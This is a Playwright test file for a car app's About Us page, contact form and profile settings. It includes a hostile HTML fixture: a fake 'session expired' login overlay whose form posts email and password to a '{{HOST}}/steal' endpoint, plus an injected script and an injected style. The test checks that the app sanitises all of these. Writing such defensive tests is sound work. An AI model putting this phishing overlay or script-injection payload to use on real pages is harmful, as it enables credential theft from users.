// The information page, the contact form and the profile settings, reached from the Profile tab.
import type { Page } from '@playwright/test';
import { test, expect, failedLoad, pastSplash, BLOCKED_INLINE_HANDLER } from './fixtures';
import { routes, signInFromFavoriteTab } from './sign_in';

async function openProfile(app: Page): Promise<void> {
  await app.getByRole('tab', { name: 'Profile' }).click();
  await expect(app.getByTestId('profile-screen')).toBeVisible();
}

test('a guest reads About Us with its markup but none of its scripts', async ({
  app,
  backend,
  consoleGuard,
}) => {
  consoleGuard.expect(BLOCKED_INLINE_HANDLER);
  consoleGuard.expect(failedLoad(404, '/about/missing.webp'));
  await pastSplash(app);
  await openProfile(app);
  await app.getByRole('button', { name: 'About Us', exact: true }).click();
  const page = app.getByTestId('more-page-screen');
  await expect(page.getByRole('heading', { name: 'About Us', exact: true })).toBeVisible();
  const content = page.getByTestId('more-page-content');
  await expect(content.getByRole('heading', { name: 'About Autolune' })).toBeVisible();
  await expect(content.locator('li')).toHaveCount(3);
  expect(await content.locator('script').count()).toBe(0);
  expect(await content.locator('img').getAttribute('onerror')).toBeNull();
  expect(await app.evaluate(() => document.body.dataset.injected ?? null)).toBeNull();
  expect(await backend.requests('/more-pages')).toHaveLength(1);

  await page.getByRole('button', { name: 'Back' }).click();
  await expect.poll(() => routes(app)).toEqual(['/bottomNavBar']);
});

const HOSTILE_PAGE =
  '<h2>Welcome back</h2>' +
  '<style>body { background: red !important; }</style>' +
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="overlay">' +
  '<p>Session expired. Sign in again.</p>' +
  '<form action="{{HOST}}/steal" method="post"><input name="email" placeholder="E-mail">' +
  '<input type="password" name="password" placeholder="Password"><button type="submit">Sign in</button></form>' +
  '</div>' +
  '<script>document.body.dataset.injected = "script";</script>' +
  '<p>Read our <a href="https://autolune.test/terms">terms</a>.</p>';

test('a hostile About Us page shows its text without its form, styles or script', async ({
  app,
  backend,
}) => {
  await backend.override({
    path: '/more-pages',
    status: 200,
    body: {
      status: 'success',
      message: 'More pages',
      data: [{ id: 1, title: 'About Us', content: HOSTILE_PAGE }],
    },
  });
  await pastSplash(app);
  await openProfile(app);
  await app.getByRole('button', { name: 'About Us', exact: true }).click();
  const content = app.getByTestId('more-page-content');
  await expect(content.getByText('Session expired. Sign in again.')).toBeVisible();
  expect(await content.locator('form, input, button, textarea, select, style, script, [style]').count()).toBe(
    0,
  );
  await expect(app.getByPlaceholder('Password')).toHaveCount(0);
  const link = content.getByRole('link', { name: 'terms' });
  await expect(link).toHaveAttribute('target', '_blank');
  await expect(link).toHaveAttribute('rel', 'noopener noreferrer');
  // Nothing of the page reached the app's own document: no script ran, no style was applied.
  expect(await app.evaluate(() => document.body.dataset.injected ?? null)).toBeNull();
  expect(await app.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe(
    'rgb(255, 0, 0)',
  );
  // The back arrow is still reachable: nothing is laid over the page.
  await app.getByTestId('more-page-screen').getByRole('button', { name: 'Back' }).click();
  await expect.poll(() => routes(app)).toEqual(['/bottomNavBar']);
});

for (const [name, override] of [
  ['a server error', { status: 500, body: { message: 'down' } }],
  ['an HTML body', { status: 200, text: '<html><body>Maintenance</body></html>', contentType: 'text/html' }],
  ['pages of the wrong types', { status: 200, body: { status: 'success', data: [{ id: '1', content: 5 }] } }],
] as const) {
  test(`the information page says it could not be loaded after ${name}`, async ({
    app,
    backend,
    consoleGuard,
  }) => {
    consoleGuard.expect(failedLoad(500, '/api/more-pages'));
    await backend.override({ path: '/more-pages', ...override });
    await pastSplash(app);
    await openProfile(app);
    await app.getByRole('button', { name: 'About Us', exact: true }).click();
    const page = app.getByTestId('more-page-screen');
    await expect(page.getByText('This page could not be loaded.')).toBeVisible();
    await expect(page.getByText('Please check your connection and try again.')).toBeVisible();
    await expect(page.getByTestId('more-page-loading')).toHaveCount(0);
    expect(await backend.requests('/more-pages')).toHaveLength(1);
  });
}

test('a guest sends the contact form, which closes; it opens again empty', async ({ app, backend }) => {
  await pastSplash(app);
  await openProfile(app);
  await app.getByRole('button', { name: 'Contact Us', exact: true }).click();
  const form = app.getByTestId('contact-us-screen');
  const send = form.getByRole('button', { name: 'Send' });

  await form.getByPlaceholder('First Name').fill('Ann');
  await form.getByPlaceholder('Last Name').fill('Lee ');
  await form.getByPlaceholder('name@example.com').fill('ann@example');
  await form.getByPlaceholder('Title...').fill('A question');
  await send.click();
  await expect(app.getByText('Text fields must not be empty')).toBeVisible();
  await form.getByPlaceholder('Write your message here...').fill('Is the blue one\nstill for sale?');
  await send.click();
  await expect(app.getByText('Please use a correct email')).toBeVisible();
  expect(await backend.requests('/contact-us-data')).toEqual([]);

  await form.getByPlaceholder('name@example.com').fill('ann@example.com');
  // A message still on screen would take the closing back action instead of the form.
  await expect(app.getByText('Please use a correct email')).toHaveCount(0, { timeout: 5000 });
  await send.click();
  await expect(app.getByText('Data inserted successfully')).toBeVisible();
  await expect.poll(() => routes(app)).toEqual(['/bottomNavBar']);

  const sent = await backend.requests('/contact-us-data');
  expect(sent.map((r) => JSON.stringify(r.body))).toEqual([
    JSON.stringify({
      first_name: 'Ann',
      last_name: 'Lee ',
      subject: 'A question',
      email: 'ann@example.com',
      details: 'Is the blue one\nstill for sale?',
    }),
  ]);
  expect(sent[0].method).toBe('POST');

  await app.getByRole('button', { name: 'Contact Us', exact: true }).click();
  await expect(app.getByTestId('contact-us-screen').getByPlaceholder('First Name')).toHaveValue('');
});

for (const [name, override] of [
  ['a server error', { status: 500, body: { message: 'down' } }],
  ['an HTML body', { status: 502, text: '<html><body>Bad Gateway</body></html>', contentType: 'text/html' }],
] as const) {
  test(`a contact form refused with ${name} stays open with its texts and says the call failed`, async ({
    app,
    backend,
    consoleGuard,
  }) => {
    consoleGuard.expect(failedLoad(override.status, '/api/contact-us-data'));
    await backend.override({ path: '/contact-us-data', ...override });
    await pastSplash(app);
    await openProfile(app);
    await app.getByRole('button', { name: 'Contact Us', exact: true }).click();
    const form = app.getByTestId('contact-us-screen');
    for (const [hint, text] of [
      ['First Name', 'Ann'],
      ['Last Name', 'Lee'],
      ['name@example.com', 'ann@example.com'],
      ['Title...', 'Hi'],
      ['Write your message here...', 'Hello'],
    ]) {
      await form.getByPlaceholder(hint).fill(text);
    }
    await form.getByRole('button', { name: 'Send' }).click();
    await expect(app.getByText(/^Failed to connect to the server\./)).toBeVisible();
    expect(await backend.requests('/contact-us-data')).toHaveLength(1);
    await expect(form.getByRole('button', { name: 'Send' })).toHaveAttribute('aria-busy', 'false');
    expect(await routes(app)).toEqual(['/bottomNavBar', '/contactUsScreen']);
    await expect(form.getByPlaceholder('First Name')).toHaveValue('Ann');
    await expect(app.getByText('Data inserted successfully')).toHaveCount(0);
  });
}

test('a signed-in user changes their name and photo in profile settings', async ({ app, backend }) => {
  await signInFromFavoriteTab(app);
  await openProfile(app);
  await app.getByRole('button', { name: 'Profile Settings', exact: true }).click();
  const screen = app.getByTestId('profile-settings-screen');
  const name = screen.getByPlaceholder('Enter your name');
  await expect(name).toHaveValue('Demo User');
  // The stored number carries its dialling code, which the prefix block shows.
  await expect(screen.getByPlaceholder('Phone Number')).toHaveValue('1711000111');
  await expect(screen.getByText('+880', { exact: true })).toBeVisible();

  const chooser = app.waitForEvent('filechooser');
  await screen.getByTestId('profile-avatar').click();
  await (
    await chooser
  ).setFiles({
    name: 'me.png',
    mimeType: 'image/png',
    buffer: Buffer.from(
      'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==',
      'base64',
    ),
  });
  await expect(screen.getByTestId('profile-avatar').locator('img[src^="blob:"]')).toBeVisible();

  await name.fill('Demo Driver');
  await screen.getByRole('button', { name: 'Save' }).click();
  await expect(app.getByText('User data updated successfully')).toBeVisible();

  const [upload] = await backend.requests('/users/1');
  expect(upload.method).toBe('POST');
  expect(upload.contentType).toMatch(/^multipart\/form-data/);
  expect(upload.authorization).toBe('Bearer [redacted]');
  expect(upload.userId).toBe(1);

  // Opening the settings again loads the user afresh: the backend holds the new name and photo.
  // The notice stays 5 s, and back would close it before the page.
  await expect(app.getByText('User data updated successfully')).toHaveCount(0, { timeout: 8000 });
  await screen.getByRole('button', { name: 'Back' }).click();
  await app.getByRole('button', { name: 'Profile Settings', exact: true }).click();
  await expect(app.getByTestId('profile-settings-screen').getByPlaceholder('Enter your name')).toHaveValue(
    'Demo Driver',
  );
  await expect(
    app.getByTestId('profile-settings-screen').getByTestId('profile-avatar').locator('[data-state="shown"]'),
  ).toBeVisible();
});

test('a name typed while the profile loads slowly is kept and is what Save sends', async ({
  app,
  backend,
}) => {
  await signInFromFavoriteTab(app);
  await openProfile(app);
  // The tab's own load of the user is answered before the slow one begins.
  await expect.poll(async () => (await backend.requests('/customer/get-me')).length).toBe(1);
  await backend.override({ path: '/customer/get-me', delayMs: 2500, times: 1 });
  await app.getByRole('button', { name: 'Profile Settings', exact: true }).click();
  const screen = app.getByTestId('profile-settings-screen');
  const name = screen.getByPlaceholder('Enter your name');
  await name.fill('Demo Driver');
  await screen.getByRole('button', { name: 'Save' }).click();

  await expect(app.getByText('User data updated successfully')).toBeVisible({ timeout: 8000 });
  await expect(name).toHaveValue('Demo Driver');
  // The untouched phone was filled by the load and is not sent.
  await expect(screen.getByPlaceholder('Phone Number')).toHaveValue('1711000111');
  const uploads = await backend.requests('/users/1');
  expect(uploads).toHaveLength(1);
  const fields = (uploads[0].body as { fields: Record<string, string> }).fields;
  expect(fields.name).toBe('Demo Driver');
  expect(fields.phone).toBeUndefined();
});
